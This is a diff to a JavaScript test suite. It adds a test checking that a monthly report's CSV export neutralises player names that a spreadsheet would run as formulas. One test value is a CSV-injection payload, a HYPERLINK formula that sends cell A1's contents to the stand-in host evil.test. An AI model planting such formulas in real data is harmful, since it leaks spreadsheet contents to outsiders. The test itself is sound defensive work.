@@ -261,6 +261,14 @@ describe('monthly report and CSV', () => {
       expect(r.json).toEqual({ success: false, data: null, message: 'Invalid month or year' });
     }
   });
+
+  test('a name a spreadsheet would run as a formula is written as text', async () => {
+    const evil = await createPlayer(t.db, { full_name: '=HYPERLINK("http://evil.test/?d="&A1,"Open")', dob: '2015-01-01' });
+    const at = await createPlayer(t.db, { full_name: '@SUM(1+1)', dob: '2015-01-01' });
+    const lines = (await report({ month: '03', year: '2026', export: 'csv' })).raw.toString('utf8').split('\n');
+    expect(lines).toContain(`${evil},"'=HYPERLINK(""http://evil.test/?d=""&A1,""Open"")",U13,0,22,0%`);
+    expect(lines).toContain(`${at},'@SUM(1+1),U13,0,22,0%`);
+  });
 });
 
 describe('my_attendance', () => {
